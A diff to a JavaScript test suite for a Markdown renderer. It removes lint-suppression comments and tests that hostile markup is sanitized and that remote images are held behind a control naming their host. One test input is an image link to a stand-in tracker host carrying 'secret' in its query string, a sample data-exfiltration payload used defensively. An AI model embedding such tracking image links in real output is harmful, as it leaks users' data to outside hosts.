@@ -37,7 +37,7 @@ describe('hostile Markdown', () => {
 
     const holder = document.createElement('div');
     // The test reads what the page would build from the markup.
-    holder.innerHTML = markup + markup; // eslint-disable-line no-restricted-properties -- parsing the renderer's output under test
+    holder.innerHTML = markup + markup;
     // A reply that is nothing but refused markup renders as nothing at all.
     if (markup) expect([...holder.children].map((c) => c.className)).toEqual(['md-prose', 'md-prose']);
     for (const el of holder.querySelectorAll('*')) {
@@ -56,7 +56,7 @@ describe('hostile Markdown', () => {
   it('holds remote images behind a control that names their host', () => {
     const markup = htmlText(renderMarkdown('![](https://tracker.example/?d=secret) <img src="https://cdn.other.example/a.png">', { pageOrigin: 'https://host.test' }));
     const holder = document.createElement('div');
-    holder.innerHTML = markup; // eslint-disable-line no-restricted-properties -- parsing the renderer's output under test
+    holder.innerHTML = markup;
     const held = [...holder.querySelectorAll('.md-img-remote')];
     expect(held.map((el) => el.querySelector('.md-img-remote-host')?.textContent)).toEqual(['tracker.example', 'cdn.other.example']);
     expect(held.every((el) => el.querySelector('button[data-action="load-remote-image"]'))).toBe(true);
